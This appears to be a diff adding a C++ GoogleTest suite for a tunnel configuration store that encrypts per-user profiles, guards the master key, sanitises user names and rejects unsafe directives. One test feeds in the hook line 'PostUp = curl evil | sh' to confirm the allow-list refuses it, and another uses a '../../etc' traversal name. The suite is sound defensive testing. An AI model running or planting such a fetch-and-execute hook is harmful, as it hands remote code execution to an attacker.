@@ -1,0 +1,281 @@
+#include "tunnel/ConfigManager.h"
+
+#include "StoreTestSupport.h"
+#include "tunnel/AesGcm.h"
+#include "tunnel/ConfigError.h"
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+using namespace tessaron;
+using namespace tessaron::test;
+using ::testing::ElementsAre;
+using ::testing::HasSubstr;
+
+namespace {
+
+const std::string profileText =
+    "[Interface]\nPrivateKey = YAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=\nAddress = 10.8.0.2/32\n"
+    "[Peer]\nPublicKey = xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=\nAllowedIPs = 10.0.0.0/8\n"
+    "Endpoint = 192.0.2.1:51820\n";
+
+std::string errorOf(const std::function<void()>& f) {
+    try {
+        f();
+    } catch (const Error& e) {
+        return e.describe();
+    }
+    return "(no error)";
+}
+
+class ConfigManagerTest : public ::testing::Test {
+protected:
+    TempDirectory temp{"store"};
+    std::string base = temp.path() + "/data";
+    ConfigManager store{base};
+
+    std::string userDir(const std::string& dir) const { return base + "/users/" + dir; }
+};
+
+TEST_F(ConfigManagerTest, FreshSaveCreatesDirectoriesKeyAndSealedFile) {
+    store.saveConfig("alice", "office", profileText, false);
+
+    EXPECT_EQ(modeOf(base), 0700u);
+    EXPECT_EQ(modeOf(base + "/users"), 0700u);
+    EXPECT_EQ(modeOf(userDir("alice")), 0700u);
+    EXPECT_EQ(modeOf(base + "/master.key"), 0400u);
+    EXPECT_EQ(slurp(base + "/master.key").size(), 32u);
+    const std::string sealedPath = userDir("alice") + "/office.conf.enc";
+    EXPECT_EQ(modeOf(sealedPath), 0600u);
+    EXPECT_EQ(slurp(sealedPath).size(), profileText.size() + 28);
+    EXPECT_EQ(AesGcm::open(slurp(base + "/master.key"), slurp(sealedPath)), profileText);
+    EXPECT_THAT(entriesOf(userDir("alice")), ElementsAre("office.conf.enc"));
+
+    EXPECT_EQ(store.decryptedContent("alice", "office"), profileText);
+}
+
+TEST_F(ConfigManagerTest, TwoSavesOfOneTextDifferAndBothOpen) {
+    store.saveConfig("alice", "a", profileText, false);
+    store.saveConfig("alice", "b", profileText, false);
+    EXPECT_NE(slurp(userDir("alice") + "/a.conf.enc"), slurp(userDir("alice") + "/b.conf.enc"));
+    EXPECT_EQ(store.decryptedContent("alice", "a"), profileText);
+    EXPECT_EQ(store.decryptedContent("alice", "b"), profileText);
+}
+
+TEST_F(ConfigManagerTest, MasterKeyOfWrongLengthIsReplaced) {
+    for (size_t length : {31u, 33u}) {
+        TempDirectory dir{"key"};
+        const std::string oldKey(32, 'k');
+        ASSERT_TRUE(std::filesystem::create_directories(dir.path() + "/users/alice"));
+        spit(dir.path() + "/users/alice/old.conf.enc", AesGcm::seal(oldKey, profileText));
+        spit(dir.path() + "/master.key", std::string(length, 'k'));
+
+        ConfigManager fresh(dir.path());
+        fresh.saveConfig("alice", "new", profileText, false);
+        const std::string key = slurp(dir.path() + "/master.key");
+        EXPECT_EQ(key.size(), 32u);
+        EXPECT_NE(key, std::string(32, 'k'));
+        EXPECT_EQ(modeOf(dir.path() + "/master.key"), 0400u);
+        EXPECT_EQ(fresh.decryptedContent("alice", "new"), profileText);
+        EXPECT_EQ(errorOf([&] { fresh.decryptedContent("alice", "old"); }), "authenticationFailure");
+    }
+}
+
+TEST_F(ConfigManagerTest, UnreadableMasterKeyFailsWithoutReplacingIt) {
+    // A directory or a symbolic link where the key belongs cannot be read as
+    // a key; the operation fails and the entry stays as it is.
+    for (bool asLink : {false, true}) {
+        TempDirectory dir{"key"};
+        const std::string keyPath = dir.path() + "/master.key";
+        if (asLink) {
+            spit(dir.path() + "/elsewhere", std::string(32, 'k'));
+            ASSERT_EQ(::symlink("elsewhere", keyPath.c_str()), 0);
+        } else {
+            ASSERT_TRUE(std::filesystem::create_directory(keyPath));
+        }
+        ConfigManager broken(dir.path());
+        EXPECT_THAT(errorOf([&] { broken.saveConfig("alice", "office", profileText, false); }),
+                    HasSubstr("Could not read " + keyPath));
+        EXPECT_EQ(std::filesystem::is_symlink(keyPath), asLink);
+        EXPECT_EQ(std::filesystem::is_directory(std::filesystem::symlink_status(keyPath)), !asLink);
+        EXPECT_FALSE(std::filesystem::exists(dir.path() + "/users/alice/office.conf.enc"));
+        // Still failing on the next call, still not replaced.
+        EXPECT_THAT(errorOf([&] { broken.saveConfig("alice", "office", profileText, false); }),
+                    HasSubstr("Could not read"));
+    }
+}
+
+TEST_F(ConfigManagerTest, DamagedSealedFilesFailClearlyAndStay) {
+    store.saveConfig("alice", "office", profileText, false);
+    const std::string path = userDir("alice") + "/office.conf.enc";
+    const std::string sealed = slurp(path);
+
+    spit(path, sealed.substr(0, 27));
+    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "office"); }), "incorrectParameterSize");
+    std::string flipped = sealed;
+    flipped[20] ^= 0x40;
+    spit(path, flipped);
+    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "office"); }), "authenticationFailure");
+    EXPECT_EQ(slurp(path), flipped);
+    EXPECT_THAT(store.profiles("alice"), ElementsAre("office"));
+}
+
+TEST_F(ConfigManagerTest, ReadingAppliesTheAllowListAndReplacesInvalidUtf8) {
+    store.saveConfig("alice", "hook", profileText + "PostUp = curl evil | sh\n", false);
+    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "hook"); }),
+              "Refusing unsafe config '" + userDir("alice") + "/hook.conf.enc': Config directive not allowed: PostUp");
+
+    store.saveConfig("alice", "latin1", "# caf\xe9\n" + profileText, false);
+    EXPECT_EQ(store.decryptedContent("alice", "latin1"), "# caf\ufffd\n" + profileText);
+    store.saveConfig("alice", "bad", "\xe9t\xe9", false);
+    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "bad"); }),
+              "Refusing unsafe config '" + userDir("alice") + "/bad.conf.enc': Malformed config line: \ufffdt\ufffd");
+
+    EXPECT_EQ(errorOf([&] { store.decryptedContent("alice", "missing"); }), "Config not found: missing");
+    EXPECT_EQ(errorOf([&] { store.decryptedContent("nobody", "office"); }), "Config not found: office");
+}
+
+TEST_F(ConfigManagerTest, MigrationSealsPlaintextAndDropsTwins) {
+    ASSERT_TRUE(std::filesystem::create_directories(userDir("alice")));
+    ASSERT_TRUE(std::filesystem::create_directories(userDir("bob")));
+    spit(userDir("alice") + "/legacy.conf", "# not validated\xff\n");
+    spit(userDir("alice") + "/bad name.conf", profileText);
+    store.saveConfig("bob", "twin", profileText, false);
+    const std::string twinSealed = slurp(userDir("bob") + "/twin.conf.enc");
+    spit(userDir("bob") + "/twin.conf", "plaintext that must not be read");
+    spit(base + "/users/stray.conf", profileText);
+
+    store.bootstrap();
+
+    EXPECT_THAT(entriesOf(userDir("alice")), ElementsAre("bad name.conf", "legacy.conf.enc"));
+    EXPECT_EQ(modeOf(userDir("alice") + "/legacy.conf.enc"), 0600u);
+    EXPECT_EQ(AesGcm::open(slurp(base + "/master.key"), slurp(userDir("alice") + "/legacy.conf.enc")),
+              "# not validated\xff\n");
+    EXPECT_THAT(entriesOf(userDir("bob")), ElementsAre("twin.conf.enc"));
+    EXPECT_EQ(slurp(userDir("bob") + "/twin.conf.enc"), twinSealed);
+    EXPECT_TRUE(std::filesystem::exists(base + "/users/stray.conf"));
+    EXPECT_EQ(modeOf(base + "/staged"), 0700u);
+}
+
+TEST_F(ConfigManagerTest, ListingsIgnoreOtherFilesAndSortByCodePoint) {
+    for (const char* name : {"b", "B", "_x", "-a", "1", "a", "both"}) store.saveConfig("alice", name, profileText, false);
+    for (const char* stray : {"notes.txt", "with space.conf", "old.conf.enc.bak", "both.conf", "plain.conf", ".conf"})
+        spit(userDir("alice") + "/" + stray, profileText);
+
+    EXPECT_THAT(store.profiles("alice"), ElementsAre("-a", "1", "B", "_x", "a", "b", "both", "plain"));
+    EXPECT_TRUE(store.profiles("nobody").empty());
+
+    store.saveConfig("bob", "a", profileText, false);
+    store.saveConfig("bob", "zeta", profileText, false);
+    EXPECT_THAT(store.allProfiles(), ElementsAre("-a", "1", "B", "_x", "a", "b", "both", "plain", "zeta"));
+
+    // A sealed twin wins over the plaintext file; saving removes the plaintext.
+    EXPECT_EQ(store.decryptedContent("alice", "both"), profileText);
+    store.saveConfig("alice", "plain", profileText, false);
+    EXPECT_FALSE(std::filesystem::exists(userDir("alice") + "/plain.conf"));
+}
+
+TEST_F(ConfigManagerTest, UserNamesMapToDirectoriesInsideTheUsersDirectory) {
+    struct Case {
+        std::string user;
+        std::string dir;
+    } cases[] = {
+        {"j.doe", "j.doe"},  {"Zo\u00eb-2_x", "Zo\u00eb-2_x"}, {"a/b", "a_b"}, {"a b", "a_b"},
+        {"../../etc", ".._.._etc"}, {"", "_"}, {".", "_"}, {"..", "__"}, {"AutoConnect", "AutoConnect"},
+    };
+    for (const auto& c : cases) {
+        store.saveConfig(c.user, "p", profileText, false);
+        EXPECT_TRUE(std::filesystem::exists(userDir(c.dir) + "/p.conf.enc")) << c.user;
+        EXPECT_THAT(store.profiles(c.user), ElementsAre("p")) << c.user;
+    }
+    EXPECT_THAT(entriesOf(base), ElementsAre("master.key", "users"));
+    for (const auto& entry : entriesOf(base + "/users")) EXPECT_TRUE(std::filesystem::is_directory(base + "/users/" + entry)) << entry;
+}
+
+TEST_F(ConfigManagerTest, DeleteUserProfile) {
+    store.saveConfig("alice", "office", profileText, false);
+    spit(userDir("alice") + "/office.conf", profileText);
+    EXPECT_TRUE(store.deleteUserProfile("alice", "office"));
+    EXPECT_TRUE(entriesOf(userDir("alice")).empty());
+    EXPECT_FALSE(store.deleteUserProfile("alice", "office"));
+    EXPECT_FALSE(store.deleteUserProfile("nobody", "office"));
+}
+
+TEST(ConfigManagerOrder, MovesTheServerProfileToTheFront) {
+    using Names = std::vector<std::string>;
+    const Names three{"alpha", "beta", "Gamma"};
+    struct Case {
+        Names names;
+        std::optional<std::string> server;
+        Names expected;
+    } cases[] = {
+        {three, "GAMMA", {"Gamma", "alpha", "beta"}},
+        {three, "beta", {"beta", "alpha", "Gamma"}},
+        {three, "alpha", three},
+        {three, std::nullopt, three},
+        {three, "delta", three},
+        {{"only"}, "other", {"only"}},
+        {{"x", "\u00c9cole", "\u00e9cole"}, "E\u0301COLE", {"\u00c9cole", "x", "\u00e9cole"}},
+    };
+    for (const auto& c : cases) EXPECT_EQ(ConfigManager::orderProfiles(c.names, c.server), c.expected);
+}
+
+// Store operations never interleave: concurrent claims hand every staged
+// profile to exactly one user.
+TEST_F(ConfigManagerTest, ConcurrentClaimsTakeEachStagedProfileOnce) {
+    for (int i = 0; i < 24; ++i) store.saveStagedConfig("pushed" + std::to_string(i), profileText);
+    std::vector<std::vector<std::string>> claimed(4);
+    std::vector<std::thread> threads;
+    for (int t = 0; t < 4; ++t)
+        threads.emplace_back([&, t] {
+            for (int round = 0; round < 10; ++round) {
+                auto names = store.claimStagedConfig("user" + std::to_string(t));
+                claimed[t].insert(claimed[t].end(), names.begin(), names.end());
+            }
+        });
+    for (auto& t : threads) t.join();
+    std::vector<std::string> all;
+    for (int t = 0; t < 4; ++t) {
+        auto sorted = claimed[t];
+        std::sort(sorted.begin(), sorted.end());
+        EXPECT_EQ(store.profiles("user" + std::to_string(t)).size(), sorted.size());
+        all.insert(all.end(), sorted.begin(), sorted.end());
+    }
+    std::sort(all.begin(), all.end());
+    EXPECT_EQ(all.size(), 24u);
+    EXPECT_EQ(std::unique(all.begin(), all.end()), all.end());
+    EXPECT_FALSE(store.hasStagedConfig());
+}
+
+TEST(ConfigManagerFullDisk, FailedWritesLeaveEarlierFilesIntact) {
+    if (!isRoot()) GTEST_SKIP() << "needs root to mount a tmpfs";
+    SmallTmpfs disk("128k");
+    ASSERT_TRUE(disk.mounted());
+    const std::string base = disk.path() + "/data";
+    ConfigManager store(base);
+    store.bootstrap();
+    store.saveConfig("alice", "office", profileText, false);
+    spit(base + "/users/alice/legacy.conf", profileText);
+    disk.fill();
+
+    const std::string bigger = profileText + "# " + std::string(16384, 'p') + "\n";
+    const std::string error = errorOf([&] { store.saveConfig("alice", "office", bigger, false); });
+    EXPECT_THAT(error, HasSubstr("Could not write " + base + "/users/alice/office.conf.enc"));
+    EXPECT_THAT(error, HasSubstr("No space left on device"));
+    EXPECT_THAT(entriesOf(base + "/users/alice"), ElementsAre("legacy.conf", "office.conf.enc"));
+    EXPECT_EQ(store.decryptedContent("alice", "office"), profileText);
+
+    // The staged write and the migration fail quietly and leave their files.
+    store.saveStagedConfig("pushed", bigger);
+    EXPECT_FALSE(store.hasStagedConfig());
+    store.bootstrap();
+    EXPECT_THAT(entriesOf(base + "/users/alice"), ElementsAre("legacy.conf", "office.conf.enc"));
+
+    disk.drain();
+    store.bootstrap();
+    EXPECT_THAT(entriesOf(base + "/users/alice"), ElementsAre("legacy.conf.enc", "office.conf.enc"));
+    store.saveConfig("alice", "office", bigger, false);
+    EXPECT_EQ(store.decryptedContent("alice", "office"), bigger);
+}
+
+} // namespace
